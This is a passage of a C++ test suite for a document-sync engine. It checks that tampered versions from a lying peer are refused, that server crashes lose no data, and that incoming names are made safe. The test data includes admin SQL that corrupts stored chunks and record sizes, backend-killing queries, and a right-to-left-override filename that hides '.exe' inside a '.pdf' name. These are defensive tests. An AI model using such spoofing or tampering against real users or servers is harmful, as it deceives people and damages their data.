  });
  write(synctest::pdfBytes("a version larger than it says", 3 << 20), std::int64_t{100});
  ASSERT_TRUE(two.until([&] { return gate.reached(); })) << stateOf("B", *two.b, id);
  const std::string honest = synctest::pdfBytes("the honest version after it");
  write(honest, std::nullopt);
  const auto newest = cloudtest::fetch(*two.account.client, docID).record;
  ASSERT_TRUE(newest);
  ASSERT_TRUE(two.until([&] {
    const auto known = two.b->sync->store().lastKnownRecord(docID);
    return known && known->recordChangeTag == newest->recordChangeTag;
  })) << stateOf("B", *two.b, id);
  gate.letGo();

  EXPECT_TRUE(two.until([&] {
    return downHas(*two.b, "Plan.pdf", honest) && TwoComputers::settled(*two.b) && !two.b->sync->isDownloading(id);
  })) << stateOf("B", *two.b, id);
}

// A version refused for what it is (its bytes past its declared size, its
// content missing, its hash unlike its bytes, or its stored bytes unlike what
// their asset declares: cut, or more than its size) is not fetched again by
// the next start, not even to its first chunk; a later honest version of the
// same document comes down all the same.
TEST(SynchroniserRoadDown, ARefusedVersionIsNotFetchedAgainAtTheNextStart) {
  VXM_REQUIRE_CLOUD_CLUSTER(cluster);
  TwoComputers two(*cluster, "down_refused_restart");
  ASSERT_EQ(two.a->sync->start().kind, vsync::SyncActivity::Kind::idle);
  ASSERT_EQ(two.b->sync->start().kind, vsync::SyncActivity::Kind::idle);
  enum class Lie { pastSize, noContent, wrongHash, chunksCut, assetSizeLies };
  const struct {
    const char* name;
    Lie lie;
  } cases[] = {{"Past", Lie::pastSize},   {"Missing", Lie::noContent},         {"Hash", Lie::wrongHash},
               {"Cut", Lie::chunksCut}, {"Undeclared", Lie::assetSizeLies}};
  std::map<std::string, UUID> ids;
  for (const auto& c : cases) ids[c.name] = two.enrolOnA(std::string(c.name) + ".pdf", synctest::pdfBytes(c.name));
  ASSERT_TRUE(two.until([&] {
    for (const auto& [name, id] : ids)
      if (!downHas(*two.b, name + ".pdf", synctest::pdfBytes(name))) return false;
    return TwoComputers::settled(*two.b);
  }));
  two.a->sync->stop();
  int written = 0;
  // A version written straight to the server as a peer would, lying or not.
  const auto write = [&](const UUID& id, const std::string& bytes, std::optional<Lie> lie) {
    const cloud::RecordID docID{QuendrixDocsSchema::recordName(id), QuendrixDocsSchema::zoneID("pdf")};
    const cloud::RecordID bytesID{QuendrixDocsSchema::bytesRecordName(id), QuendrixDocsSchema::bytesZoneID("pdf")};
    const auto file = two.tmp.path() / ("version " + std::to_string(++written) + ".pdf");
    synctest::writeFile(file, bytes);
    const std::string hash = lie == Lie::wrongHash ? std::string(64, '0') : vsync::QuendrixFileHash::sha256Hex(file);
    auto content = cloudtest::fetch(*two.account.client, bytesID, std::vector<std::string>{}).record;
    auto doc = cloudtest::fetch(*two.account.client, docID).record;
    ASSERT_TRUE(content && doc);
    if (lie == Lie::noContent) content->remove("content");
    else content->set("content", cloud::Asset{file, 0, ""});
    content->set("contentHash", hash);
    ASSERT_TRUE(cloudtest::save(*two.account.client, *content).saved);
    // The stored bytes spoilt by the server's administrator before the
    // document record tells of them.
    const std::string record = "'" + QuendrixDocsSchema::bytesRecordName(id) + "'";
    std::string error;
    if (lie == Lie::chunksCut)
      cluster->adminSQL("UPDATE cloud.asset_chunks SET data = substring(data from 1 for 64) WHERE record_name = " +
                            record, &error);
    if (lie == Lie::assetSizeLies)
      cluster->adminSQL("SET session_replication_role = replica; UPDATE cloud.records SET fields = "
                        "jsonb_set(fields, '{content,size}', '16') WHERE record_name = " + record, &error);
    ASSERT_EQ(error, "");
    doc->set("contentHash", hash);
    doc->set("byteSize", lie == Lie::pastSize ? std::int64_t{100} : static_cast<std::int64_t>(bytes.size()));
    doc->set("deviceName", std::string("Liar"));
    ASSERT_TRUE(cloudtest::save(*two.account.client, *doc).saved);
  };
  for (const auto& c : cases) write(ids[c.name], synctest::pdfBytes(std::string("the lie of ") + c.name, 3 << 20), c.lie);
  const auto refused = [&](synctest::Device& d) {
    for (const auto& [name, id] : ids) {
      bool failed = false;
      for (const auto& change : d.changes()) failed |= change.kind == Kind::downloadFailed && change.docID == id;
      if (!failed || d.sync->isDownloading(id)) return false;
    }
    return true;
  };
  ASSERT_TRUE(two.until([&] { return refused(*two.b); })) << stateOf("B", *two.b, ids["Past"]);
  EXPECT_GE(two.b->sync->versionFetchCount(), static_cast<int>(std::size(cases)));

  // B starts again: it hears the same versions and fetches none of them.
  two.b.reset();
  two.b = std::make_unique<synctest::Device>(two.tmp.path() / "B",
                                             synctest::cloudFor(*cluster, two.account.role, two.account.password));
  ASSERT_EQ(two.b->sync->start().kind, vsync::SyncActivity::Kind::idle);
  const auto saidEach = [&] {
    for (const auto& [name, id] : ids)
      if (!two.b->loggedStart("the version of " + id.uuidString() + " refused before")) return false;
    return true;
  };
  EXPECT_TRUE(two.until(saidEach)) << stateOf("B", *two.b, ids["Past"]);
  synctest::turns(20);
  two.b->sync->waitUntilIdle();
  EXPECT_EQ(two.b->sync->versionFetchCount(), 0);
  for (const auto& [name, id] : ids) EXPECT_TRUE(downHas(*two.b, name + ".pdf", synctest::pdfBytes(name))) << name;

  // Honest versions of the same documents come down.
  for (const auto& c : cases) write(ids[c.name], synctest::pdfBytes(std::string("honest ") + c.name), std::nullopt);
  EXPECT_TRUE(two.until([&] {
    for (const auto& c : cases)
      if (!downHas(*two.b, std::string(c.name) + ".pdf", synctest::pdfBytes(std::string("honest ") + c.name)))
        return false;
    return true;
  })) << stateOf("B", *two.b, ids["Past"]);
  EXPECT_FALSE(two.b->sync->readMetaList("refusedVersions").size() > 0) << "the refusals outlived their versions";
}

// A download the synchroniser starts by itself for a new document reads the
// size the record declares then: grown past autoDownloadThreshold since the
// row was made, it fetches nothing and says why; asked for, it comes.
TEST(SynchroniserRoadDown, ADocumentGrownPastTheBoundComesDownOnlyWhenAsked) {
  VXM_REQUIRE_CLOUD_CLUSTER(cluster);
  TwoComputers two(*cluster, "down_size_grown");
  // B's own starts are held here: the one for the small version runs late.
  std::mutex startsLock;
  std::vector<UUID> starts;
  two.b->sync->setDownloadStarter([&](const UUID& id) {
    std::lock_guard lock(startsLock);
    starts.push_back(id);
  });
  two.b->sync->setAutoDownloadThreshold(2000);
  ASSERT_EQ(two.a->sync->start().kind, vsync::SyncActivity::Kind::idle);
  ASSERT_EQ(two.b->sync->start().kind, vsync::SyncActivity::Kind::idle);
  const UUID id = two.enrolOnA("Grown.pdf", synctest::pdfBytes("small"));
  ASSERT_TRUE(two.until([&] {
    std::lock_guard lock(startsLock);
    return std::count(starts.begin(), starts.end(), id) > 0;
  }));
  const std::string grown = synctest::pdfBytes("grown", 5000);
  synctest::writeFile(two.a->docs() / "Grown.pdf", grown);
  two.a->sync->noteLocalChange(two.a->docs() / "Grown.pdf");
  ASSERT_TRUE(two.until([&] {
    const auto row = two.b->sync->store().row(id);
    return TwoComputers::settled(*two.a) && row && row->byteSize == static_cast<std::int64_t>(grown.size());
  }));

  two.b->sync->downloadInBackground(id);
  const std::string said = "\u00ABGrown\u00BB from Test PC not downloaded: its record declares " +
                           std::to_string(grown.size()) + " bytes, over the 2000 that come down unasked";
  ASSERT_TRUE(two.until([&] { return two.b->logged(said) && !two.b->sync->isDownloading(id); }))
      << stateOf("B", *two.b, id);
  EXPECT_FALSE(std::filesystem::exists(two.b->docs() / "Grown.pdf"));
  EXPECT_EQ(two.b->row(id).bytesState, BS::cloudOnly);
  EXPECT_EQ(two.b->sync->download(id), two.b->docs() / "Grown.pdf");
  EXPECT_EQ(synctest::readFile(two.b->docs() / "Grown.pdf"), grown);
}

// A download reads the document's record and its bytes in one snapshot. A
// saves a second version while B's download of the first is held between
// the two reads: B installs the first version with the first's date, then
// the second with its own, and never the second's bytes under the first's
// date (where nothing would have put the right date back).
TEST(SynchroniserRoadDown, ASaveBetweenADownloadsTwoReadsNeverPairsTwoVersions) {
  VXM_REQUIRE_CLOUD_CLUSTER(cluster);
  TwoComputers two(*cluster, "down_snapshot");
  ASSERT_EQ(two.a->sync->start().kind, vsync::SyncActivity::Kind::idle);
  ASSERT_EQ(two.b->sync->start().kind, vsync::SyncActivity::Kind::idle);
  const UUID id = two.enrolOnA("Plan.pdf", synctest::pdfBytes("zero"));
  ASSERT_TRUE(two.until([&] { return TwoComputers::settled(*two.b) && two.b->row(id).bytesState == BS::local; }));
  const cloud::RecordID docID{QuendrixDocsSchema::recordName(id), QuendrixDocsSchema::zoneID("pdf")};

  HeldOnce gate;
  two.b->sync->setFetchedRecordHook([stop = gate.stop(), docID](const cloud::Record& record) {
    stop(record.recordID() == docID);
  });

  // Each version with a date of its own, years apart.
  const auto save = [&](const std::string& bytes, std::time_t date) {
    const auto file = two.a->docs() / "Plan.pdf";
    synctest::writeFile(file, bytes);
    const timespec times[2] = {{date, 0}, {date, 0}};
    ASSERT_EQ(::utimensat(AT_FDCWD, file.c_str(), times, 0), 0);
    two.a->sync->noteLocalChange(file);
    two.a->sync->waitUntilIdle();
    EXPECT_TRUE(two.until([&] { return TwoComputers::settled(*two.a); }));
  };
  const std::time_t firstDate = 978307200, secondDate = 1025481600;  // 2001-01-01, 2002-07-01
  save(synctest::pdfBytes("the first version"), firstDate);
  ASSERT_TRUE(two.until([&] { return gate.reached(); }))
      << stateOf("B", *two.b, id);
  const std::string second = synctest::pdfBytes("the second version, longer");
  save(second, secondDate);
  const auto newest = two.a->sync->store().lastKnownRecord(docID);
  ASSERT_TRUE(newest);
  ASSERT_TRUE(two.until([&] {
    const auto known = two.b->sync->store().lastKnownRecord(docID);
    return known && known->recordChangeTag == newest->recordChangeTag;
  })) << stateOf("B", *two.b, id);
  gate.letGo();

  ASSERT_TRUE(two.until([&] {
    return downHas(*two.b, "Plan.pdf", second) && TwoComputers::settled(*two.b) && !two.b->sync->isDownloading(id);
  })) << stateOf("B", *two.b, id);
  two.b->sync->waitUntilIdle();
  struct stat st{};
  ASSERT_EQ(::stat((two.b->docs() / "Plan.pdf").c_str(), &st), 0);
  EXPECT_EQ(st.st_mtim.tv_sec, secondDate) << "the second version's bytes carry the first's date";
  EXPECT_TRUE(synctest::readFile(two.b->docs() / "Plan.pdf") == second);
}

// Another account holds every session it may and saves the biggest batches
// it may, without a pause: this account's two computers still connect and
// sync every document (the figures are printed).
TEST(SynchroniserRoadDown, AnotherAccountTakingAllItMayLeavesThisOneSyncing) {
  VXM_REQUIRE_CLOUD_CLUSTER(cluster);
  const std::string hog = cluster->freshRole("down_hog");
  const std::string hogPassword = cluster->addAccount(hog, 50000000000LL, {"--connections", "4"});
  ASSERT_FALSE(hogPassword.empty());
  std::vector<std::unique_ptr<test::CloudCluster::Session>> sessions;
  for (int i = 0; i < 4; ++i) {
    sessions.push_back(std::make_unique<test::CloudCluster::Session>(*cluster, hog, hogPassword));
    ASSERT_TRUE(sessions.back()->ok()) << sessions.back()->error();
  }
  EXPECT_FALSE(test::CloudCluster::Session(*cluster, hog, hogPassword).ok()) << "a fifth session of the account";
  sessions[0]->exec("SELECT cloud.save_zone('H')");
  // Each session saves batches of the most records a batch takes, one after
  // another, until this account's computers are done.
  std::atomic<bool> stop{false};
  std::atomic<int> saved{0};
  std::vector<std::thread> hogging;
  for (int k = 0; k < 4; ++k)
    hogging.emplace_back([&, k] {
      for (int round = 0; !stop && round < 100; ++round) {
        const std::string n = std::to_string(k) + "-" + std::to_string(round);
        sessions[k]->exec("SELECT count(*) FROM cloud.save_records((SELECT jsonb_agg(jsonb_build_object('zone', "
                          "'H', 'name', 'r" + n + "-' || i, 'type', 'T', 'fields', jsonb_build_object('v', "
                          "jsonb_build_object('t', 's', 'v', repeat('x', 20000))))) FROM generate_series(1, 400) i), 1)");
        if (sessions[k]->error().empty()) ++saved;
      }
    });
  auto finish = [&] {
    stop = true;
    for (auto& t : hogging) t.join();
  };
  while (saved < 4 && !stop) std::this_thread::sleep_for(std::chrono::milliseconds(20));
  TwoComputers two(*cluster, "down_beside_hog");
  const auto start = std::chrono::steady_clock::now();
  const int savedBefore = saved;
  const bool started = two.a->sync->start().kind == vsync::SyncActivity::Kind::idle &&
                       two.b->sync->start().kind == vsync::SyncActivity::Kind::idle;
  std::vector<std::string> bytes;
  for (int i = 0; i < 40 && started; ++i) {
    bytes.push_back(synctest::pdfBytes("beside the hog " + std::to_string(i), 20000));
    synctest::writeFile(two.a->docs() / ("Doc " + std::to_string(i) + ".pdf"), bytes.back());
    two.a->sync->enrol(two.a->docs() / ("Doc " + std::to_string(i) + ".pdf"));
  }
  const bool arrived = started && two.until([&] {
    for (int i = 0; i < 40; ++i)
      if (!downHas(*two.b, "Doc " + std::to_string(i) + ".pdf", bytes[i])) return false;
    return TwoComputers::settled(*two.a);
  });
  const double seconds = std::chrono::duration<double>(std::chrono::steady_clock::now() - start).count();
  const int during = saved - savedBefore;
  finish();
  std::printf("40 documents from one computer to the other in %.1f s while the other account held its 4 sessions "
              "each saving batches of 400 records of 20 KB (%d batches finished meanwhile)\n",
              seconds, during);
  ASSERT_TRUE(started);
  EXPECT_TRUE(arrived);
  EXPECT_EQ(two.a->changeCount(Kind::uploadFailed), 0);
  EXPECT_EQ(two.b->changeCount(Kind::downloadFailed), 0);
}

TEST(SynchroniserRoadDown, ADeletionElsewhereOfADocumentEditedHereSendsItAgain) {
  VXM_REQUIRE_CLOUD_CLUSTER(cluster);
  TwoComputers two(*cluster, "down_resend");
  ASSERT_EQ(two.a->sync->start().kind, vsync::SyncActivity::Kind::idle);
  ASSERT_EQ(two.b->sync->start().kind, vsync::SyncActivity::Kind::idle);
  const std::string base = synctest::pdfBytes("base");
  const UUID id = two.enrolOnA("Keep.pdf", base);
  ASSERT_TRUE(two.until([&] { return downHas(*two.b, "Keep.pdf", base) && TwoComputers::settled(*two.b); }));

  two.b->sync->stop();
  two.a->sync->takeOutOfSync(id);
  ASSERT_TRUE(two.until([&] { return TwoComputers::settled(*two.a); }));
  const std::string edited = synctest::pdfBytes("edited on B offline");
  synctest::writeFile(two.b->docs() / "Keep.pdf", edited);
  ASSERT_EQ(two.b->sync->start().kind, vsync::SyncActivity::Kind::idle);
  ASSERT_TRUE(two.until([&] { return downHas(*two.a, "Keep.pdf", edited) && TwoComputers::settled(*two.b); })) << [&] {
    std::string all;
    for (auto& l : two.b->lines()) all += "B " + l + "\n";
    for (auto& l : two.a->lines()) all += "A " + l + "\n";
    return all;
  }();
  EXPECT_TRUE(two.b->row(id).enrolled);
}

TEST(SynchroniserRoadDown, ReconciliationAsksInBatchesAndGuardsAgainstEmptyAnswers) {
  VXM_REQUIRE_CLOUD_CLUSTER(cluster);
  struct Case {
    int rows;
    long long queries;
    bool acted;
  };
  int n = 0;
  for (const auto& c : {Case{450, 3, false}, Case{4, 1, true}}) {
    SCOPED_TRACE(c.rows);
    TwoComputers two(*cluster, "down_reconcile" + std::to_string(n++));
    auto& store = two.b->sync->store();
    std::vector<UUID> ids;
    for (int i = 0; i < c.rows; ++i) {
      vsync::QuendrixDocumentStore::DocumentRow r;
      r.docID = UUID::random();
      r.relativePath = "Doc " + std::to_string(i) + ".pdf";
      r.name = "Doc " + std::to_string(i);
      r.bytesState = BS::cloudOnly;
      r.remoteHash = "gone";
      r.fileModifiedAt = cloud::Date{1};
      store.upsert(r);
      ids.push_back(r.docID);
    }
    ASSERT_EQ(two.b->sync->start().kind, vsync::SyncActivity::Kind::idle);
    if (c.acted) {
      ASSERT_TRUE(two.until([&] { return store.allRows().empty(); }));
      EXPECT_TRUE(two.b->logged("\u00ABDoc 0\u00BB is no longer in the cloud \u2014 removed from the list (no local copy here)"));
    } else {
      ASSERT_TRUE(two.until([&] {
        return two.b->logged("reconciliation \u2014 450 of 450 synced documents are not on the server: too many to be "
                             "deletions, nothing changed");
      }));
      EXPECT_EQ(store.allRows().size(), 450u);
    }
    EXPECT_EQ(two.b->sync->existenceQueryCount(), c.queries);
  }
}

}  // namespace

namespace {

// Every entry of a folder, hidden ones too, as paths relative to it. The
// synchroniser renames files while this runs, so an entry that is gone by
// the time it is looked at is skipped rather than thrown over.

// Opening a link at launch runs syncNow and then looks the document up. The
// launch's own fetch, running beside it, can bring the record first, so that
// syncNow's fetch finds nothing new: syncNow still returns only once that
// record is applied. Two gates on B's work queue hold the record's apply
// behind syncNow's scan, where the race put it.
TEST(SynchroniserRoadDown, SyncNowReturnsOnceWhatAFetchBesideItBroughtIsApplied) {
  VXM_REQUIRE_CLOUD_CLUSTER(cluster);
  TwoComputers two(*cluster, "down_beside");
  two.a->sync->setSyncAll(true);
  ASSERT_EQ(two.a->sync->start().kind, vsync::SyncActivity::Kind::idle);
  ASSERT_EQ(two.b->sync->start().kind, vsync::SyncActivity::Kind::idle);
  auto& bEngine = two.b->sync->engine();
  ASSERT_TRUE(synctest::pump([&] { return !bEngine.isFetchRequestRunning() && !bEngine.isFetchWanted(); }));

  // A task on B's work queue that waits until opened (at the latest when the
  // test ends, before syncNow's thread is waited for).
  struct Gate {
    std::promise<void> promise;
    std::future<void> ran;
    bool opened = false;
    Gate(vsync::QuendrixDocumentSync& sync) : ran(sync.onWork([f = promise.get_future().share()] { f.wait(); })) {}
    void open() {
      if (!opened) promise.set_value();
      opened = true;
      ran.get();
    }
    ~Gate() {
      if (!opened) open();
    }
  };
  std::optional<UUID> id;
  std::future<bool> lookup;
  Gate gate1(*two.b->sync);
  lookup = std::async(std::launch::async, [&] {
    two.b->sync->syncNow();
    return id && two.b->sync->document(*id).has_value();
  });
  // syncNow's scan queues behind the first gate, then the second gate behind it.
  std::this_thread::sleep_for(std::chrono::milliseconds(300));
  Gate gate2(*two.b->sync);

  // A sends a document, and a fetch beside syncNow brings it to B: its
  // apply queues behind the second gate.
  const auto file = two.a->docs() / "Linked.pdf";
  synctest::writeFile(file, synctest::pdfBytes("linked", 2000));
  id = two.a->sync->enrol(file);
  ASSERT_TRUE(synctest::pump([&] { return TwoComputers::settled(*two.a); }));
  bEngine.requestFetch();
  ASSERT_TRUE(synctest::pump([&] { return !bEngine.isFetchRequestRunning(); }));
  ASSERT_FALSE(bEngine.isFetchWanted()) << "the fetch beside syncNow succeeded";
  gate1.open();
  // syncNow's own fetch finds nothing new; the record is applied once the
  // second gate opens, and syncNow waits for it.
  auto returned = [&] { return lookup.wait_for(std::chrono::seconds(0)) == std::future_status::ready; };
  bool returnedEarly = false;
  for (int i = 0; i < 200 && !returnedEarly; ++i) {
    platform::MainQueue::shared().drain();
    std::this_thread::sleep_for(std::chrono::milliseconds(10));
    returnedEarly = returned();
  }
  gate2.open();
  ASSERT_TRUE(synctest::pump(returned, 0));
  EXPECT_TRUE(lookup.get()) << "syncNow returned before the record was applied";
  EXPECT_FALSE(returnedEarly);
}

TEST(SynchroniserRoadDownFaults, TheServerStoppedDuringTheUploadAndTheDownload) {
  VXM_REQUIRE_CLOUD_CLUSTER(cluster);
  TwoComputers two(*cluster, "down_fault_stop");
  ASSERT_EQ(two.a->sync->start().kind, vsync::SyncActivity::Kind::idle);
  two.b->sync->setAutoDownloadThreshold(-1);
  ASSERT_EQ(two.b->sync->start().kind, vsync::SyncActivity::Kind::idle);

  // The server stops hard while A sends 20 MB.
  const std::string big = synctest::pdfBytes("twenty megabytes", 20u << 20);
  const auto fileA = two.a->docs() / "Big.pdf";
  synctest::writeFile(fileA, big);
  const auto t0 = std::chrono::steady_clock::now();
  const UUID id = two.a->sync->enrol(fileA);
  std::this_thread::sleep_for(std::chrono::milliseconds(60));
  ASSERT_TRUE(cluster->stop("immediate"));
  ASSERT_TRUE(cluster->start());
  ASSERT_TRUE(two.until([&] { return TwoComputers::settled(*two.a); }));
  const double uploadSeconds = std::chrono::duration<double>(std::chrono::steady_clock::now() - t0).count();

  // And again while B fetches it.
  ASSERT_TRUE(two.until([&] { return two.b->sync->store().row(id).has_value(); }));
  two.b->sync->downloadInBackground(id);
  ASSERT_TRUE(synctest::pump([&] { return two.b->sync->downloadFraction(id).value_or(0) > 0 || !two.b->sync->isDownloading(id); }, 0));
  ASSERT_TRUE(cluster->stop("immediate"));
  ASSERT_TRUE(cluster->start());
  EXPECT_TRUE(synctest::pump([&] { return !two.b->sync->isDownloading(id); }, 0));
  for (const auto& e : downEntries(two.b->docs())) EXPECT_EQ(e, "Big.pdf") << "no partial file";

  // The next start of B: the incoming folder is empty and the document comes down whole.
  const auto rootB = two.tmp.path() / "B";
  const auto cloud = synctest::cloudFor(*cluster, two.account.role, two.account.password);
  two.b.reset();
  two.b = std::make_unique<synctest::Device>(rootB, cloud);
  EXPECT_TRUE(std::filesystem::is_empty(two.b->sync->incomingDirectory()));
  ASSERT_EQ(two.b->sync->start().kind, vsync::SyncActivity::Kind::idle);
  const auto t1 = std::chrono::steady_clock::now();
  std::filesystem::path got;
  for (int attempt = 0; attempt < 30 && got.empty(); ++attempt) {
    try {
      got = two.b->sync->download(id);
    } catch (const std::exception&) {
      std::this_thread::sleep_for(std::chrono::milliseconds(500));
    }
  }
  const double downloadSeconds = std::chrono::duration<double>(std::chrono::steady_clock::now() - t1).count();
  ASSERT_FALSE(got.empty());
  EXPECT_EQ(synctest::readFile(got), big);
  EXPECT_EQ(downEntries(two.a->docs()), std::vector<std::string>{"Big.pdf"});
  EXPECT_EQ(downEntries(two.b->docs()), std::vector<std::string>{"Big.pdf"});
  two.b->sync->waitUntilIdle();
  EXPECT_TRUE(std::filesystem::is_empty(two.b->sync->incomingDirectory()));
  RecordProperty("upload_with_stop_s", std::to_string(uploadSeconds));
  RecordProperty("download_after_restart_s", std::to_string(downloadSeconds));
}

// The server stops hard while B's fetch hands on A's documents a page at a
// time, and starts again: B ends holding each document once, under its own
// name, with no conflict copy, and A's folder is as it was.
TEST(SynchroniserRoadDownFaults, TheServerStoppedDuringAFetchLosesAndDoublesNothing) {
  VXM_REQUIRE_CLOUD_CLUSTER(cluster);
  constexpr int kDocuments = 20;
  TwoComputers two(*cluster, "down_fault_fetch");
  ASSERT_EQ(two.a->sync->start().kind, vsync::SyncActivity::Kind::idle);
  std::vector<std::string> names;
  for (int i = 0; i < kDocuments; ++i) {
    names.push_back("Doc " + std::to_string(i) + ".pdf");
    const auto file = two.a->docs() / names.back();
    synctest::writeFile(file, synctest::pdfBytes("document " + std::to_string(i)));
    two.a->sync->enrol(file);
  }
  ASSERT_TRUE(two.until([&] { return TwoComputers::settled(*two.a); }));
  std::sort(names.begin(), names.end());

  // B reads one record a page, so that its fetch is many calls long.
  auto cloud = synctest::cloudFor(*cluster, two.account.role, two.account.password);
  cloud.settings.pageSize = 1;
  two.b.reset();
  two.b = std::make_unique<synctest::Device>(two.tmp.path() / "B", cloud);
  ASSERT_EQ(two.b->sync->start().kind, vsync::SyncActivity::Kind::idle);
  const auto rows = [&] {
    try {
      return two.b->sync->store().allRows().size();
    } catch (const std::exception&) {
      return std::size_t{0};
    }
  };
  ASSERT_TRUE(synctest::pump([&] { return rows() >= 2; }, 0));
  const std::size_t atTheStop = rows();
  ASSERT_TRUE(cluster->stop("immediate"));
  ASSERT_TRUE(cluster->start());
  EXPECT_TRUE(two.until([&] {
    return downEntries(two.b->docs()) == names && TwoComputers::settled(*two.b);
  })) << "B holds " << downEntries(two.b->docs()).size();
  two.b->sync->waitUntilIdle();
  EXPECT_EQ(rows(), static_cast<std::size_t>(kDocuments));
  EXPECT_EQ(two.b->changeCount(Kind::conflictCopyCreated), 0);
  EXPECT_EQ(downEntries(two.a->docs()), names);
  RecordProperty("rows_at_the_stop", std::to_string(atTheStop));
}

TEST(SynchroniserRoadDownFaults, AnEditWithItsSizeAndTimePutBackSurvivesANewerVersion) {
  VXM_REQUIRE_CLOUD_CLUSTER(cluster);
  TwoComputers two(*cluster, "down_fault_touch");
  ASSERT_EQ(two.a->sync->start().kind, vsync::SyncActivity::Kind::idle);
  ASSERT_EQ(two.b->sync->start().kind, vsync::SyncActivity::Kind::idle);
  const std::string base = synctest::pdfBytes("aaaa");
  const UUID id = two.enrolOnA("Report.pdf", base);
  ASSERT_TRUE(two.until([&] { return downHas(*two.b, "Report.pdf", base) && TwoComputers::settled(*two.b); }));

  // B edits and puts the size and time back (as touch -r does).
  const auto fileB = two.b->docs() / "Report.pdf";
  struct stat st{};
  ASSERT_EQ(::stat(fileB.c_str(), &st), 0);
  const std::string ours = synctest::pdfBytes("bbbb");
  ASSERT_EQ(ours.size(), base.size());
  synctest::writeFile(fileB, ours);
  timespec times[2] = {st.st_atim, st.st_mtim};
  ASSERT_EQ(::utimensat(AT_FDCWD, fileB.c_str(), times, 0), 0);

  const std::string theirs = synctest::pdfBytes("newer on A");
  synctest::writeFile(two.a->docs() / "Report.pdf", theirs);
  two.a->sync->noteLocalChange(two.a->docs() / "Report.pdf");
  // B's edit is kept, in the document or in its conflict copy, on both.
  auto holds = [](synctest::Device& d, const std::string& bytes) {
    for (const auto& e : downEntries(d.docs()))
      if (synctest::readFile(d.docs() / e) == bytes) return true;
    return false;
  };
  ASSERT_TRUE(two.until([&] {
    return holds(*two.b, ours) && holds(*two.b, theirs) && holds(*two.a, ours) && holds(*two.a, theirs) &&
           TwoComputers::settled(*two.a) && TwoComputers::settled(*two.b);
  }));
  // The change reports reach the test through the synchroniser's callback
  // queue, which can still be behind the files. One conflict copy in all:
  // made by B when A's version reaches it first, or by A when B's edit went
  // up before A's version did (which a loaded machine can make happen).
  two.a->sync->waitUntilIdle();
  two.b->sync->waitUntilIdle();
  EXPECT_EQ(two.a->changeCount(Kind::conflictCopyCreated) + two.b->changeCount(Kind::conflictCopyCreated), 1);
  (void)id;
}

}  // namespace

namespace {

TEST(SynchroniserRoadDownFaults, ABackendTerminatedBetweenAssetChunksLeavesTheDocumentOnceWithItsBytes) {
  VXM_REQUIRE_CLOUD_CLUSTER(cluster);
  TwoComputers two(*cluster, "down_fault_kill");
  ASSERT_EQ(two.a->sync->start().kind, vsync::SyncActivity::Kind::idle);
  two.b->sync->setAutoDownloadThreshold(-1);
  ASSERT_EQ(two.b->sync->start().kind, vsync::SyncActivity::Kind::idle);
  const std::string big = synctest::pdfBytes("killed between chunks", 40u << 20);
  const auto fileA = two.a->docs() / "Big.pdf";
  synctest::writeFile(fileA, big);
  const UUID id = two.a->sync->enrol(fileA);
  // A's connections end again and again while it sends the content's chunks.
  int terminated = 0;
  const auto until = std::chrono::steady_clock::now() + std::chrono::milliseconds(400);
  while (std::chrono::steady_clock::now() < until) {
    const auto n = cluster->adminSQL("SELECT count(pg_terminate_backend(pid)) FROM pg_stat_activity WHERE usename = '" +
                                     two.account.role + "' AND query NOT ILIKE 'LISTEN%'");
    terminated += n.empty() ? 0 : std::stoi(n);
  }
  RecordProperty("backends_terminated", terminated);
  ASSERT_TRUE(two.until([&] { return TwoComputers::settled(*two.a); }));
  const std::string name = QuendrixDocsSchema::bytesRecordName(id);
  EXPECT_EQ(cluster->adminSQL("SELECT count(*) FROM cloud.records WHERE record_name = '" + name + "'"), "1");
  ASSERT_TRUE(two.until([&] { return two.b->sync->store().row(id).has_value(); }));
  std::filesystem::path got;
  for (int attempt = 0; attempt < 30 && got.empty(); ++attempt) {
    try {
      got = two.b->sync->download(id);
    } catch (const std::exception&) {
      std::this_thread::sleep_for(std::chrono::milliseconds(300));
    }
  }
  ASSERT_FALSE(got.empty());
  EXPECT_EQ(synctest::readFile(got), big);
}

// A's folder takes files of every kind and names of every sort; B takes
// PDFs only.
TEST(SynchroniserRoadDown, ReceivedNamesAreMadeSafeAndOtherKindsStayAway) {
  VXM_REQUIRE_CLOUD_CLUSTER(cluster);
  TwoComputers two(*cluster, "down_names");
  two.b->sync->setFileFilter([](const std::filesystem::path& p) { return p.extension() == ".pdf"; });
  ASSERT_EQ(two.a->sync->start().kind, vsync::SyncActivity::Kind::idle);
  ASSERT_EQ(two.b->sync->start().kind, vsync::SyncActivity::Kind::idle);
  // Names as long as a folder entry takes, and past the length the staging
  // of an install once left room for.
  const std::string longest = std::string(251, 'n') + ".pdf";
  const std::string longer = std::string(214, 'm') + ".pdf";
  const std::string spoofed = "Invoice \u202Efdp.exe\u202C.pdf";
  const struct {
    std::string sent, received;
  } cases[] = {{longest, longest}, {longer, longer}, {spoofed, "Invoice fdp.exe.pdf"}};
  std::vector<UUID> ids;
  for (const auto& c : cases) ids.push_back(two.enrolOnA(c.sent, synctest::pdfBytes(c.sent)));
  const UUID script = two.enrolOnA("run.sh", "#!/bin/sh\necho hello\n");
  for (std::size_t i = 0; i < ids.size(); ++i)
    ASSERT_TRUE(two.until([&] { return downHas(*two.b, cases[i].received, synctest::pdfBytes(cases[i].sent)); }))
        << cases[i].received.size() << " bytes";
  // The spoofed name's row shows the cleaned name too.
  EXPECT_EQ(two.b->row(ids[2]).name, "Invoice fdp.exe");
  EXPECT_EQ(two.b->row(ids[2]).relativePath, "Invoice fdp.exe.pdf");
  // The script never came: no row, no file, one line said why.
  ASSERT_TRUE(two.until([&] { return two.b->loggedStart("\u00ABrun\u00BB from Test PC not taken"); }));
  EXPECT_FALSE(two.b->sync->store().row(script).has_value());
  EXPECT_FALSE(std::filesystem::exists(two.b->docs() / "run.sh"));
  // Renamed on A to a kind B does not open: B keeps its name.
  std::filesystem::rename(two.a->docs() / longer, two.a->docs() / "renamed.sh");
  two.a->scan();
  ASSERT_TRUE(two.until([&] { return TwoComputers::settled(*two.a); }));
  ASSERT_TRUE(two.until([&] { return two.b->loggedStart("\u00AB" + std::string(214, 'm') + "\u00BB: rename to renamed.sh"); }));
  EXPECT_TRUE(std::filesystem::exists(two.b->docs() / longer));
  EXPECT_FALSE(std::filesystem::exists(two.b->docs() / "renamed.sh"));
}

// A peer of the account saves document records whose paths lead up and out
// of the folder or name an absolute place: a computer that holds the
// documents renames them inside its folder, one that meets them first makes
// them there, each says so in its log, and no byte lands outside.
TEST(SynchroniserRoadDown, APeersPathsThatLeadOutStayInsideTheFolder) {
  VXM_REQUIRE_CLOUD_CLUSTER(cluster);
